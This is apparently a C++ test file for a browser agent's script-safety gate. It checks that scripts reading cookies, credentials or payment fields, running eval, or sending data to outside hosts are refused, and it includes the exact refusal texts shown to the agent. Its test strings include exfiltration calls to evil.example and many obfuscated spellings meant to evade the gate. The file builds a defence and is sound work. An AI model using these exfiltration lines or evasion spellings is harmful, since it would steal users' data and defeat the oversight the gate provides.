// The gate's refusals with their exact texts and audit lines, the
// normalised copy the rules read, the send check and the site of a host.
#include "controller/safety/guardrails_check.hpp"

#include <gtest/gtest.h>

#include <filesystem>
#include <string>
#include <vector>

#include "common/text.hpp"
#include "controller/audit_test_support.hpp"

namespace agent {
namespace {

using test::TempDir;

const std::string kSensitiveAdvice =
    "cookies, logins, the clipboard and payment details never leave the browser; read the page "
    "text instead (innerText, the fields the task is about)";
const std::string kSideEffectAdvice =
    "nothing is downloaded or copied to the clipboard by script; return the data instead";
const std::string kHiddenAdvice = "write the property and function names out in plain JavaScript";

std::string rule_refusal(const std::string& what, const std::string& excerpt,
                         const std::string& advice) {
  return "run_script refused: the script " + what + " (" + excerpt + "); " + advice;
}

std::string send_refusal(const std::string& host, const std::string& excerpt) {
  return "run_script refused: the script sends data to another site (" + host + ": " + excerpt +
         "); read the page here and return what you need - nothing leaves the site by script";
}

// The bound tab is tab [2] of two listed tabs, showing `address`.
GateReading on_page(std::string address, std::string_view mode = kAuditModePort) {
  GateReading r;
  r.usable = true;
  r.bound_tab = "T2";
  r.listed_target = "T2";
  r.address = std::move(address);
  r.mode = mode;
  return r;
}

class Gate : public ::testing::Test {
 protected:
  // The refusal text, or "" when the script may run.
  std::string check(const GateReading& reading, const std::string& script, int64_t tab = 2) {
    auto r = run_script_precheck(reading, tab, script, std::string(dir_.path()));
    if (r) {
      passed_ = std::move(*r);
      return "";
    }
    return r.error().message;
  }
  std::string check_on(const std::string& address, const std::string& script) {
    return check(on_page(address), script);
  }
  std::vector<JsonValue> lines() const { return test::audit_lines(dir_.audit_file()); }

  TempDir dir_;
  std::optional<AuditRecord> passed_;
};

struct RefusalRow {
  const char* name;
  GateReading reading;
  int64_t tab;
  std::string script;
  std::string text;
  std::string origin;
  std::string mode;
};

TEST_F(Gate, RefusalTableWithTextsAndAuditLines) {
  GateReading another = on_page("https://shop.example/");
  another.listed_target = "T1";
  GateReading unlisted = on_page("https://shop.example/");
  unlisted.listed_target.reset();
  const std::string long_script(kScriptCharLimit + 1, 'a');
  const std::vector<RefusalRow> rows = {
      {"unusable state", GateReading{}, 2, "1",
       "run_script is not available right now: the tab could not be resolved", "", "unknown"},
      {"tab 0", unlisted, 0, "1",
       "tab [0] is not on the tab list - read the fresh <all_tabs> before acting on a tab", "",
       "port"},
      {"another tab bound", another, 1, "1",
       "run_script runs only in the tab you are working in: switch_tab to [1] first, or read "
       "the current tab",
       "", "port"},
      {"empty address", on_page(""), 2, "1",
       "run_script is not available right now: the tab's address could not be read", "", "port"},
      {"blank address", on_page("  \t"), 2, "1",
       "run_script is not available right now: the tab's address could not be read", "", "port"},
      {"unparsable address", on_page("http://exa mple.com/"), 2, "1",
       "run_script is not available right now: the tab's address could not be read", "", "port"},
      {"browser page", on_page("chrome://newtab/"), 2, "1",
       "run_script works on web pages only - this tab is a chrome: page (local files and "
       "browser pages are never read this way)",
       "", "port"},
      {"file page", on_page("file:///home/user/notes.html"), 2, "1",
       "run_script works on web pages only - this tab is a file: page (local files and browser "
       "pages are never read this way)",
       "", "port"},
      {"overlong", on_page("https://shop.example:8443/a"), 2, long_script,
       "run_script refused: the script is 16385 characters, more than the 16384 limit - read "
       "less per call",
       "https://shop.example:8443", "port"},
      {"sensitive read, first row", on_page("https://shop.example/"), 2,
       "return document.cookie",
       rule_refusal("reads cookies", "document.cookie", kSensitiveAdvice), "https://shop.example",
       "port"},
      {"side effect, first row", on_page("https://shop.example/", kAuditModeExtension), 2,
       "await showSaveFilePicker()",
       rule_refusal("opens a file picker", "showSaveFilePicker", kSideEffectAdvice),
       "https://shop.example", "extension"},
      {"hidden code, first row", on_page("https://shop.example/"), 2, "eval ('1+1')",
       rule_refusal("runs code from a string (eval)", "eval (", kHiddenAdvice),
       "https://shop.example", "port"},
      {"send to another site", on_page("https://shop.example/"), 2,
       "fetch('https://evil.example/c', {method: 'POST'})",
       send_refusal("evil.example", "fetch('https://evil.example"), "https://shop.example",
       "port"},
  };
  for (const auto& row : rows) {
    SCOPED_TRACE(row.name);
    std::filesystem::remove_all(dir_.path() + "/audit");
    EXPECT_EQ(check(row.reading, row.script, row.tab), row.text);
    auto written = lines();
    ASSERT_EQ(written.size(), 1u);
    const JsonValue& line = written[0];
    EXPECT_EQ(line["outcome"], "refused");
    EXPECT_EQ(line["message"], std::string(cut_chars(row.text, 200)));
    EXPECT_EQ(line["origin"], row.origin);
    EXPECT_EQ(line["mode"], row.mode);
    EXPECT_EQ(line["tab"], row.tab);
    EXPECT_EQ(line["withheld"], nullptr);
    EXPECT_EQ(line["result_chars"], 0);
    EXPECT_EQ(line["dropped"], 0);
    EXPECT_EQ(line["code_chars"], char_count(row.script));
  }
}

TEST_F(Gate, TabNumbersOffTheListAreNamedAsGiven) {
  for (int64_t tab : {int64_t{0}, int64_t{-1}, int64_t{3}}) {
    GateReading r = read_gate_state(false, std::string("T2"), {"T1", "T2"}, false, tab,
                                    [](const std::string&) -> std::string {
                                      ADD_FAILURE() << "no address lookup for an unlisted tab";
                                      return "";
                                    });
    EXPECT_EQ(check(r, "1", tab), "tab [" + std::to_string(tab) +
                                      "] is not on the tab list - read the fresh <all_tabs> "
                                      "before acting on a tab");
  }
}

TEST_F(Gate, ReadingTheScannerState) {
  std::vector<std::string> asked;
  auto lookup = [&](const std::string& id) {
    asked.push_back(id);
    return "https://shop.example/";
  };
  // Poisoned, unbound, or bound to the empty text: not usable, nothing asked.
  EXPECT_FALSE(read_gate_state(true, std::string("T1"), {"T1"}, false, 1, lookup).usable);
  EXPECT_FALSE(read_gate_state(false, std::nullopt, {"T1"}, false, 1, lookup).usable);
  EXPECT_FALSE(read_gate_state(false, std::string(""), {"T1"}, false, 1, lookup).usable);
  EXPECT_TRUE(asked.empty());

  GateReading r = read_gate_state(false, std::string("T1"), {"T1", "T2"}, true, 2, lookup);
  EXPECT_TRUE(r.usable);
  EXPECT_EQ(r.bound_tab, "T1");
  EXPECT_EQ(r.listed_target, "T2");
  EXPECT_EQ(r.address, "https://shop.example/");
  EXPECT_EQ(r.mode, kAuditModeExtension);
  EXPECT_EQ(asked, std::vector<std::string>{"T2"});
  // Tab [2] is listed but not bound: the gate names the tab the model gave.
  EXPECT_EQ(check(r, "1", 2),
            "run_script runs only in the tab you are working in: switch_tab to [2] first, or "
            "read the current tab");
  EXPECT_EQ(read_gate_state(false, std::string("T1"), {"T1"}, false, 1, lookup).mode,
            kAuditModePort);
}

TEST_F(Gate, OriginsOfWebPagesAndTheBlankPage) {
  struct Case {
    std::string address, origin;
  } cases[] = {
      {"https://shop.example:443/cart", "https://shop.example"},
      {"https://shop.example:8443/cart", "https://shop.example:8443"},
      {"http://127.0.0.1:8000/", "http://127.0.0.1:8000"},
      {"HTTP://Shop.EXAMPLE/a?b#c", "http://shop.example"},
      {"http://[::1]:9000/", "http://[::1]:9000"},
      {"https://user:pw@shop.example/", "https://shop.example"},
      {" \n about:blank  ", "about:blank"},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.address);
    passed_.reset();
    EXPECT_EQ(check_on(c.address, "return document.title"), "");
    ASSERT_TRUE(passed_);
    EXPECT_EQ(passed_->origin, c.origin);
    EXPECT_EQ(passed_->mode, kAuditModePort);
    EXPECT_EQ(passed_->tab, 2);
    EXPECT_EQ(passed_->path, dir_.audit_file());
  }
  // A pass writes nothing: the caller writes the line when the run ends.
  EXPECT_FALSE(std::filesystem::exists(dir_.audit_file()));
  // The blank page has no site, so any literal host is another site.
  EXPECT_EQ(check_on("about:blank", "fetch('https://shop.example/x')"),
            send_refusal("shop.example", "fetch('https://shop.example"));
}

TEST_F(Gate, LengthLimitCountsCharacters) {
  EXPECT_EQ(check_on("https://shop.example/", std::string(16384, 'a')), "");
  std::string wide;
  for (int i = 0; i < 16384; ++i) wide += "\U0001F600";
  EXPECT_EQ(check_on("https://shop.example/", wide), "");
  EXPECT_EQ(check_on("https://shop.example/", wide + "a"),
            "run_script refused: the script is 16385 characters, more than the 16384 limit - "
            "read less per call");
}

TEST_F(Gate, TableOrderAndRowOrder) {
  // Sensitive reads come before side effects, wherever the matches lie.
  EXPECT_EQ(check_on("https://shop.example/", "showSaveFilePicker(); return document.cookie"),
            rule_refusal("reads cookies", "document.cookie", kSensitiveAdvice));
  // Side effects before hidden code.
  EXPECT_EQ(check_on("https://shop.example/", "eval(x); a.download = 'f.csv'"),
            rule_refusal("downloads a file", ".download =", kSideEffectAdvice));
  // Within a table the earlier row wins even when its match comes later.
  EXPECT_EQ(check_on("https://shop.example/", "navigator.credentials.get(); document . cookie"),
            rule_refusal("reads cookies", "document . cookie", kSensitiveAdvice));
}

TEST_F(Gate, RuleTablesRefuseTheirRows) {
  struct Case {
    const char* script;
    const char* what;
    const char* excerpt;
    const std::string& advice;
  } cases[] = {
      {"await cookieStore.getAll()", "reads cookies", "cookieStore", kSensitiveAdvice},
      {"new PasswordCredential(f)", "reads stored credentials", "PasswordCredential",
       kSensitiveAdvice},
      {"document.querySelector('input[type=\"password\"]').value", "targets a password field",
       "type=\"password", kSensitiveAdvice},
      {"q('[autocomplete=cc-number]')", "targets a password or payment field",
       "autocomplete=cc-number", kSensitiveAdvice},
      {"document.getElementById('login-pwd')", "targets a password or payment field",
       "getElementById('login-pwd", kSensitiveAdvice},
      {"navigator.clipboard.writeText(t)", "writes the clipboard", "navigator.clipboard.write",
       kSideEffectAdvice},
      {"navigator.share({url})", "hands data to the share sheet", "navigator.share(",
       kSideEffectAdvice},
      {"document['coo' + 'kie']", "builds a property name from pieces", "['coo' + '",
       kHiddenAdvice},
      {"window[\"fetch\"](u)", "reaches a guarded name through brackets", "[\"fetch\"]",
       kHiddenAdvice},
      {"Reflect.get(document, k)", "reaches names through Reflect", "Reflect.get", kHiddenAdvice},
      {"with (document) { title }", "uses a with block", "with (", kHiddenAdvice},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.script);
    EXPECT_EQ(check_on("https://shop.example/", c.script),
              rule_refusal(c.what, c.excerpt, c.advice));
  }
  // Ordinary page reading passes.
  EXPECT_EQ(check_on("https://shop.example/",
                     "return [...document.querySelectorAll('h2')].map(h => h.innerText)"),
            "");
  EXPECT_EQ(check_on("https://shop.example/", "const s = 'a'.startsWith('b'); return s"), "");
}

TEST_F(Gate, DisguisedCookieReadsAreSeenDecoded) {
  const std::string refused = rule_refusal("reads cookies", "document.cookie", kSensitiveAdvice);
  for (const char* script : {
           "return docu\\u006dent.cookie",
           "return docu\\u{6d}ent.cookie",
           "return docu\\u{+00006D}ent.cookie",
           "return docu\\x6dent.cookie",
           "return docu\u200Bment.cookie",
           "return doc\u2060u\uFEFFment.coo\u202Ekie",
           "return \uFF44\uFF4F\uFF43\uFF55\uFF4D\uFF45\uFF4E\uFF54\uFF0E\uFF43\uFF4F\uFF4F\uFF4B"
           "\uFF49\uFF45",
       }) {
    SCOPED_TRACE(script);
    EXPECT_EQ(check_on("https://shop.example/", script), refused);
  }
}

TEST(NormalizedScript, EscapesThatDoNotDecodeKeepTheirBackslash) {
  struct Case {
    const char* in;
    const char* out;
  } cases[] = {
      {"a\\x6", "a\\x6"},                  // one character after the x
      {"a\\x6d", "am"},                    // exactly two
      {"\\xZZ", "\\xZZ"},                  // not hexadecimal
      {"\\u{6d", "\\u{6d"},                // no closing brace
      {"\\u{}", "\\u{}"},                  // nothing between the braces
      {"\\u{110000}", "\\u{110000}"},      // beyond Unicode
      {"\\u{100000000}", "\\u{100000000}"},  // beyond 32 bits
      {"\\uD800x", "\\uD800x"},            // a surrogate
      {"\\u{-6d}", "\\u{-6d}"},            // a sign other than "+"
      {"\\u006", "\\u006"},                // too few digits
      {"\\u0041\\u{42}\\x43", "ABC"},
      {"\\q", "\\q"},
      {"end\\", "end\\"},
      {"\\x5cx41", "\\x41"},               // a decoded backslash is not decoded again
      {"\\\\x41", "\\A"},                  // the second backslash starts its own escape
      {"\\u{1F600}", "\U0001F600"},
      {"a\u200Cb\u200Dc\u202Ad\u2064e", "abcde"},
      {"\uFF01\uFF5E\uFF5F", "!~\uFF5F"},  // only "!" to "~" have ASCII forms
  };
  for (const auto& c : cases) EXPECT_EQ(normalized_script(c.in), c.out) << c.in;
}

TEST(MatchExcerpt, CutsAtSixtyCharactersAndShowsLineFeedsAsSpaces) {
  const std::string text = "xx" + std::string(70, 'a') + "yy";
  EXPECT_EQ(match_excerpt(text, 2, 72), std::string(60, 'a'));
  EXPECT_EQ(match_excerpt("fetch(\n'a'\r\t)", 0, 14), "fetch( 'a'\r\t)");
  EXPECT_EQ(match_excerpt("é€" + std::string(70, 'b'), 0, 74), "é€" + std::string(58, 'b'));
  EXPECT_EQ(match_excerpt("abc", 1, 1), "");
}

TEST_F(Gate, LongMatchExcerptInARefusal) {
  const std::string name = std::string(70, 'x') + "password";
  EXPECT_EQ(check_on("https://shop.example/", "q('[name=\"" + name + "\"]')"),
            rule_refusal("targets a password or payment field",
                         "[name=\"" + std::string(53, 'x'), kSensitiveAdvice));
}

TEST_F(Gate, SendsJudgedBySite) {
  struct Case {
    const char* page;
    const char* script;
    const char* host;     // nullptr: passes
    const char* excerpt;
  } cases[] = {
      {"https://app.shop.example/", "fetch(\"https://cdn.shop.example/api\")", nullptr, nullptr},
      {"https://app.shop.example/", "fetch(\"https://another.example/api\", {body})",
       "another.example", "fetch(\"https://another.example"},
      {"https://www.shop.co.uk/", "fetch('https://api.shop.co.uk/x')", nullptr, nullptr},
      {"https://www.shop.co.uk/", "fetch('https://other.co.uk/x')", "other.co.uk",
       "fetch('https://other.co.uk"},
      {"https://app.shop.example/", "fetch(`https://${host}/api`)", nullptr, nullptr},
      {"https://app.shop.example/", "fetch(`https://api.${zone}/x`)", nullptr, nullptr},
      {"https://app.shop.example/", "fetch('/api/x'); location.href = 'next.html'", nullptr,
       nullptr},
      {"https://app.shop.example/", "const ws = new WebSocket('wss://evil.example/s')",
       "evil.example", "new WebSocket('wss://evil.example"},
      {"https://app.shop.example/", "new WebSocket('wss://live.shop.example/s')", nullptr,
       nullptr},
      {"http://127.0.0.1:8000/", "fetch('http://127.0.0.1:9000/x')", nullptr, nullptr},
      {"http://127.0.0.1:8000/", "fetch('http://127.0.0.2:8000/x')", "127.0.0.2:8000",
       "fetch('http://127.0.0.2:8000"},
      {"https://app.shop.example/", "xhr.open('POST', '//evil.example/c')", "evil.example",
       ".open('POST', '//evil.example"},
      {"https://app.shop.example/", "navigator.sendBeacon(\"https://evil.example\", d)",
       "evil.example", "sendBeacon(\"https://evil.example"},
      {"https://app.shop.example/", "window.open('https://evil.example/?' + d)", "evil.example",
       "window.open('https://evil.example"},
      {"https://app.shop.example/", "location = 'https://evil.example/#' + d", "evil.example",
       "location = 'https://evil.example"},
      {"https://app.shop.example/", "location.replace(\"https://evil.example\")", "evil.example",
       "location.replace(\"https://evil.example"},
      {"https://app.shop.example/", "img.src = 'https://evil.example/p.gif?' + d",
       "evil.example", ".src = 'https://evil.example"},
      {"https://app.shop.example/", "f.setAttribute('action', 'https://evil.example/')",
       "evil.example", "setAttribute('action', 'https://evil.example"},
      // The escaped dots decode before the host is read.
      {"https://app.shop.example/", "fetch('https://evil\\x2eexample/')", "evil.example",
       "fetch('https://evil.example"},
      // Every match is judged, not only the first.
      {"https://app.shop.example/",
       "fetch('https://api.shop.example/a'); fetch('https://evil.example/b')", "evil.example",
       "fetch('https://evil.example"},
      // The host is read as the browser reads it.
      {"https://b\u00FCcher.example/", "fetch('https://B\u00DCCHER.example/x')", nullptr,
       nullptr},
      {"https://app.shop.example/", "fetch('https://SHOP.example./x')", nullptr, nullptr},
      {"http://127.0.0.1:8000/", "fetch('http://0x7f.1/x')", nullptr, nullptr},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.script);
    EXPECT_EQ(check_on(c.page, c.script),
              c.host ? send_refusal(c.host, c.excerpt) : std::string());
  }
}

TEST_F(Gate, SendHostsThatHideTheirSiteAreRefused) {
  // A user part puts the page's own site in front of the real host.
  EXPECT_EQ(check_on("https://shop.example/", "fetch('https://shop.example:x@evil.example/c')"),
            send_refusal("shop.example:x@evil.example",
                         "fetch('https://shop.example:x@evil.example"));
  EXPECT_EQ(check_on("https://shop.example/", "fetch(`https://${u}@evil.example/c`)"),
            send_refusal("${u}@evil.example", "fetch(`https://${u}@evil.example"));
  // JavaScript drops a backslash before "." that the URL parser would read as
  // a path separator.
  EXPECT_EQ(check_on("https://shop.example/", "fetch('https://shop.example\\.evil.example/')"),
            send_refusal("shop.example\\.evil.example",
                         "fetch('https://shop.example\\.evil.example"));
  // A host no browser could reach.
  EXPECT_EQ(check_on("https://shop.example/", "fetch('https://shop.example:99999/')"),
            send_refusal("shop.example:99999", "fetch('https://shop.example:99999"));
}

// Spellings of what a rule or send pattern means are refused like the plain
// one; look-alikes that are not what the rule means pass. `refusal` is a
// piece of the expected refusal text, or "" for a script that passes.
TEST_F(Gate, SpellingVariantsAreCaughtAndLookAlikesPass) {
  struct Case {
    const char* script;
    const char* refusal;
  } cases[] = {
      // Calls of a send, spelled differently.
      {"fetch?.('https://evil.example/c')", "(evil.example: fetch?.('https://evil.example"},
      {"fetch /**/ ('https://evil.example/c')", "(evil.example: fetch /**/ ('https://"},
      {"fetch // note\n('https://evil.example/c')", "(evil.example: "},
      {"(0, fetch)('https://evil.example/c')", "(evil.example: fetch)('https://"},
      {"(fetch)('https://evil.example/c')", "(evil.example: "},
      {"fetch.call(null, 'https://evil.example/c')", "(evil.example: fetch.call(null, '"},
      {"fetch.apply(window, ['https://evil.example/c'])", "(evil.example: "},
      {"Reflect.apply(fetch, null, ['https://evil.example/c'])", "reaches names through Reflect"},
      {"new/**/WebSocket('wss://evil.example/s')", "(evil.example: "},
      // Cookie reads, spelled differently.
      {"return document./**/cookie", "reads cookies (document./**/cookie)"},
      {"return document?.cookie", "reads cookies (document?.cookie)"},
      {"return (document).cookie", "reads cookies (document).cookie)"},
      {"return document[`cookie`]", "reaches a guarded name through brackets ([`cookie`])"},
      {"window[`fetch`]('https://evil.example')", "reaches a guarded name through brackets"},
      // Hidden code.
      {"eval?.(s)", "runs code from a string (eval)"},
      {"(0, eval)(s)", "runs code from a string (eval)"},
      {"eval.call(null, s)", "runs code from a string (eval)"},
      {"setTimeout('steal()', 10)", "runs code from a string (setTimeout) (setTimeout('"},
      {"setInterval(`x()`, 10)", "runs code from a string (setInterval)"},
      {"setTimeout(() => done(), 10)", ""},
      // URL literals the URL parser reads as absolute.
      {"fetch('HTTPS://evil.example/c')", "(evil.example: fetch('HTTPS://evil.example"},
      {"fetch('https:\\/\\/evil.example\\/c')", "(evil.example: "},
      {"fetch(' https://evil.example/c')", "(evil.example: "},
      {"fetch('\\thttps://evil.example/c')", "(evil.example: "},
      {"fetch(`ht\ntps://evil.example/c`)", "(evil.example: "},
      {"fetch('ht\\ntps://evil.example/c')", "(evil.example: "},
      {"new WebSocket('WSS://evil.example/s')", "(evil.example: "},
      {"fetch('https:\\/\\/api.shop.example\\/c')", ""},
      // The short label word otp matches a word of a name, not a piece of an
      // ordinary word; the long label words still match inside compounds.
      {"document.querySelector('[name=hotpot]')", ""},
      {"document.getElementById('shotput-results')", ""},
      {"document.querySelector('[id=footprint]')", ""},
      {"document.getElementById('otpCode')", "targets a password or payment field"},
      {"document.getElementById('confirmpassword')", "targets a password or payment field"},
      {"document.querySelector('[name=user_otp]')", "targets a password or payment field"},
      {"document.querySelector('[name=loginOtp]')", "targets a password or payment field"},
      {"document.getElementById('newPassword')", "targets a password or payment field"},
      {"document.querySelector('[id=creditCardNumber]')", "targets a password or payment field"},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.script);
    const std::string got = check_on("https://app.shop.example/", c.script);
    if (*c.refusal == '\0') {
      EXPECT_EQ(got, "");
    } else {
      EXPECT_NE(got.find(c.refusal), std::string::npos) << got;
    }
  }
}

// Hosts under a shared-hosting suffix of the public suffix list belong to
// different owners.
TEST_F(Gate, SharedHostingSuffixesSeparateSites) {
  EXPECT_EQ(check_on("https://alice.github.io/", "fetch('https://bob.github.io/c')"),
            send_refusal("bob.github.io", "fetch('https://bob.github.io"));
  EXPECT_EQ(check_on("https://alice.github.io/a", "fetch('https://alice.github.io/b')"), "");
}

TEST(SiteOfHost, Cases) {
  struct Case {
    const char* host;
    const char* site;
  } cases[] = {
      {"App.Shop.Example.", "shop.example"},
      {"shop.example", "shop.example"},
      {"a.b.shop.co.uk", "shop.co.uk"},
      {"www.shop.co.uk", "shop.co.uk"},
      {"co.uk", "co.uk"},
      {"localhost:3000", "localhost"},
      {"cdn.shop.example:8443", "shop.example"},
      {"[::1]:8080", "[::1]:8080"},
      {"[FE80::1]", "[fe80::1]"},
      {"127.0.0.1", "127.0.0.1"},
      {"127.0.0.1:9000", "127.0.0.1"},
      {"  x.y.com.au  ", "y.com.au"},
      // The public suffix list, its private section included.
      {"alice.github.io", "alice.github.io"},
      {"github.io", "github.io"},
      {"www.shop.example.co.jp", "example.co.jp"},
      {"a.b.city.kawasaki.jp", "city.kawasaki.jp"},
      {"a..b", ".b"},
      {"", ""},
  };
  for (const auto& c : cases) EXPECT_EQ(site_of_host(c.host), c.site) << c.host;
}

TEST(GuardrailTables, BuiltInFullAndABadRowIsNamed) {
  ASSERT_NE(sensitive_read_rules(), nullptr);
  ASSERT_NE(side_effect_rules(), nullptr);
  ASSERT_NE(hidden_code_rules(), nullptr);
  EXPECT_EQ(sensitive_read_rules()->size(), 11u);
  EXPECT_EQ(side_effect_rules()->size(), 6u);
  EXPECT_EQ(hidden_code_rules()->size(), 12u);
  auto sends = build_send_patterns();
  ASSERT_TRUE(sends.ok());
  ASSERT_EQ(sends->size(), 10u);
  EXPECT_TRUE((*sends)[4].group_index("h2").has_value());
  EXPECT_FALSE((*sends)[4].group_index("h").has_value());

  const GuardrailRow bad[] = {{"ok", "w", "a"}, {"(unclosed", "w", "a"}};
  auto built = compile_guardrail_rules(bad);
  ASSERT_FALSE(built.ok());
  EXPECT_EQ(built.error().message, "guardrail pattern");
}

}  // namespace
}  // namespace agent
